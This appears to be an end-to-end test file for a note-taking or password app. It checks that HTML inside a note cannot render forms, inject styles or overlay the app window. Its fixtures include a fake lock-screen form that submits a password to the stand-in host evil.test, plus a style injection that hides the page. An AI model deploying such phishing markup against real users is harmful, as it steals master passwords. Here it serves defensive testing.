// A note's own HTML in the real program: a look-alike of the lock screen with a form, and a style
// sheet; the page's own overlay and lock-screen classes around a link. The note must show no form,
// send nothing to the system opener, add no style sheet and draw nothing outside its pane.
import { existsSync, mkdirSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";

const lookAlike =
  '<div style="position:fixed;inset:0;z-index:9999;background:#111"><form action="https://evil.test/grab" method="get">' +
  '<h1>Vesk is locked.</h1><input type="password" name="pw" autofocus><button>Unlock</button></form></div>\n\n' +
  "<style>.notes-view { display: none !important } body { opacity: 0 }</style>\n\nThe end of the note.";

// The app's full-window overlay and its lock screen, around a link out.
const overlay =
  '<a class="w-overlay" href="https://e2e-overlay.test/"><div class="f-lock"><div class="f-lock-main">' +
  '<div class="f-lock-card"><h1>Vesk is locked.</h1><p class="f-lock-line">Enter your master password.</p></div>' +
  "</div></div></a>\n\nThe end of the note.";

export async function run({ check, expect, until, exec, invoke, wd, session, sleep, root, artifacts }) {
  // The launch checks registered a stub as the https handler; it logs every address it is given.
  const opened = () => {
    const file = join(root, "launch/logs/https.log");
    return existsSync(file) ? readFileSync(file, "utf8") : "";
  };
  const key = (k, mods = {}) =>
    exec(`window.dispatchEvent(new KeyboardEvent('keydown', { key: arguments[0], ctrlKey: !!arguments[1].ctrl, bubbles: true, cancelable: true })); return true;`, [k, mods]);

  await check("a note's form and style sheet draw nothing and send nothing", async () => {
    expect(opened().includes("arg=https://"), "the https handler stub has recorded nothing, so it can't show a leak");
    const made = await invoke("item_create", { input: { kind: "note", title: "Look-alike", body: lookAlike } });
    expect(made.ok && made.ok.id, JSON.stringify(made));
    await wd("POST", `/session/${session}/url`, { url: "vesk://app/index.html" });
    await until("the main shell", () => exec("return !!document.querySelector('#main')"), 10000);
    await key("3", { ctrl: true });
    // Counted once the notes view is drawn, so only the note itself could add a sheet.
    await until("the notes view", () => exec("return !!document.querySelector('.notes-view')"), 5000);
    const sheets = await exec("return document.styleSheets.length");
    await until("the note's row", () => exec("const r = document.querySelector(arguments[0]); if (r) r.click(); return !!r;", [`.note-row[data-id="${made.ok.id}"]`]), 5000);
    await until("the note read", () => exec("return !!document.querySelector('.note-read h1')"), 5000);
    const seen = await exec(`const read = document.querySelector('.note-read');
      return { controls: read.querySelectorAll('form, input, button, select, textarea, style, [style]').length,
        sheets: document.styleSheets.length, view: getComputedStyle(document.querySelector('.notes-view')).display,
        opacity: getComputedStyle(document.body).opacity };`);
    expect(seen.controls === 0, `${seen.controls} form controls or styles in the note`);
    expect(seen.sheets === sheets, `style sheets went from ${sheets} to ${seen.sheets}`);
    expect(seen.view !== "none" && seen.opacity === "1", `the note restyled the page: ${JSON.stringify(seen)}`);

    // Click where the password field was and type a password with Enter, as a fooled user would.
    const at = await exec(`const r = document.querySelector('.note-read h1').getBoundingClientRect();
      return { x: Math.round(r.left + r.width / 2), y: Math.round(r.bottom + 12) };`);
    await wd("POST", `/session/${session}/actions`, {
      actions: [
        { type: "pointer", id: "mouse", parameters: { pointerType: "mouse" }, actions: [
          { type: "pointerMove", x: at.x, y: at.y, origin: "viewport" }, { type: "pointerDown", button: 0 }, { type: "pointerUp", button: 0 }] },
        { type: "key", id: "keyboard", actions: [..."hunter2\uE007"].flatMap((k) => [{ type: "keyDown", value: k }, { type: "keyUp", value: k }]) },
      ],
    });
    await wd("DELETE", `/session/${session}/actions`).catch(() => {});
    await sleep(1500);
    expect(!opened().includes("evil.test"), "the note's form reached the system opener");
    const url = await wd("GET", `/session/${session}/url`);
    expect(url.startsWith("vesk://app/"), `the page went to ${url}`);
    await invoke("item_delete", { id: made.ok.id });
  });

  await check("a note with the page's overlay classes draws nothing outside its pane", async () => {
    const made = await invoke("item_create", { input: { kind: "note", title: "Overlay", body: overlay } });
    expect(made.ok && made.ok.id, JSON.stringify(made));
    await wd("POST", `/session/${session}/url`, { url: "vesk://app/index.html" });
    await until("the main shell", () => exec("return !!document.querySelector('#main')"), 10000);
    await key("3", { ctrl: true });
    await until("the note's row", () => exec("const r = document.querySelector(arguments[0]); if (r) r.click(); return !!r;", [`.note-row[data-id="${made.ok.id}"]`]), 8000);
    await until("the note read", () => exec("return !!document.querySelector('.note-read a[href*=\"e2e-overlay\"]')"), 5000);
    await exec("return new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(() => r(true))))");
    const seen = await exec(`const read = document.querySelector('.note-read');
      const pane = read.getBoundingClientRect();
      const outside = [...read.querySelectorAll('*')].filter((el) => {
        const r = el.getBoundingClientRect();
        return r.width > 0 && (r.left < pane.left - 1 || r.top < pane.top - 1 || r.right > pane.right + 1 || r.bottom > pane.bottom + 1);
      }).map((el) => el.tagName);
      // What a click meets in the sidebar, the top bar and the window's corners.
      const nav = document.querySelector('nav[aria-label=Main]').getBoundingClientRect();
      const points = [[nav.left + nav.width / 2, nav.top + nav.height / 2], [window.innerWidth / 2, 12], [4, 4],
        [window.innerWidth - 4, window.innerHeight - 4]];
      const taken = points.filter(([x, y]) => read.contains(document.elementFromPoint(x, y))).length;
      return { outside, taken, classes: [...read.querySelectorAll('[class]')].map((el) => el.getAttribute('class')) };`);
    mkdirSync(artifacts, { recursive: true });
    writeFileSync(`${artifacts}/note-overlay.png`, Buffer.from(await wd("GET", `/session/${session}/screenshot`), "base64"));
    expect(seen.outside.length === 0, `the note drew outside its pane: ${seen.outside.join(", ")}`);
    expect(seen.taken === 0, `the note's link lies under ${seen.taken} of 4 points outside its pane`);
    expect(!seen.classes.some((c) => /w-overlay|f-lock/.test(c)), `the note kept the page's classes: ${seen.classes.join(" | ")}`);
    // A click on the sidebar is the sidebar's.
    await wd("POST", `/session/${session}/actions`, {
      actions: [{ type: "pointer", id: "mouse", parameters: { pointerType: "mouse" }, actions: [
        { type: "pointerMove", x: 20, y: 300, origin: "viewport" }, { type: "pointerDown", button: 0 }, { type: "pointerUp", button: 0 }] }],
    });
    await wd("DELETE", `/session/${session}/actions`).catch(() => {});
    await sleep(1000);
    expect(!opened().includes("e2e-overlay.test"), "a click outside the note opened the note's address");
    await invoke("item_delete", { id: made.ok.id });
  });
}
